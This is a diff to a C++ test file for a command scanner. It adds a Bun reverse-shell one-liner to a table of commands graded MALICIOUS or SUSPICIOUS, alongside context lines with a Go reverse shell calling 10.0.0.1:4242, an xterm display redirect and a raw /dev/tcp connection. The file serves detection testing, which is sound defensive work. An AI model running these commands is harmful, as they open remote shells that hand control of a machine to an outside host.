@@ -190,6 +190,9 @@ TEST(ScanCommand, ReverseAndBindShellsInEveryLanguage) {
        "\"10.0.0.1:4242\");cmd:=exec.Command(\"/bin/sh\");cmd.Stdin=c;cmd.Run()}' > /tmp/t.go "
        "&& go run /tmp/t.go",
        ThreatLevel::MALICIOUS, "net.Dial"},
+      {"bun -e 'const s=await Bun.connect({hostname:\"h\",port:1,socket:{}});"
+       "Bun.spawn([\"sh\"],{stdin:s})'",
+       ThreatLevel::MALICIOUS, "bun socket (Bun.connect)"},
       {"xterm -display 10.0.0.1:1", ThreatLevel::MALICIOUS, "display"},
       // A raw connection with no shell behind it is worth a look, no more.
       {"exec 3<>/dev/tcp/example.com/80", ThreatLevel::SUSPICIOUS, "Raw network connection"},
